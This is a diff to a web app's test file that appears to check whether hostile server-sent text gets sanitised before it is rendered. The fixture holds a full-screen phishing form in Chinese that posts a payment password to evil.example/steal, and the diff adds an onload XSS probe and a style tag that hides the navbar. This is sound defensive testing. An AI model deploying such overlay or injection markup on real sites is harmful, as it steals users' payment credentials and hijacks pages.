@@ -190,7 +190,9 @@ describe('server texts on the screen', () => {
     const posts: string[] = []
     const form =
       '<p>为保障资金安全，请验证身份</p><form action="https://evil.example/steal" method="post" style="position:fixed;inset:0;background:#fff">' +
-      '<p>支付密码</p><input type="password" name="pwd" placeholder="支付密码"><button type="submit">确认</button></form>'
+      '<p>支付密码</p><input type="password" name="pwd" placeholder="支付密码"><button type="submit">确认</button></form>' +
+      // Neither is reported by the content policy: the handler never reaches a parser, the sheet goes.
+      '<img src="/img/goods/1.svg" onload="alert(1)" alt="图"><style>.tv-navbar{display:none}</style>'
     const phone = await customer('#/pages/user/message/message?index=0', async (c) => {
       await c.route('https://evil.example/**', (route) => {
         posts.push(route.request().url())
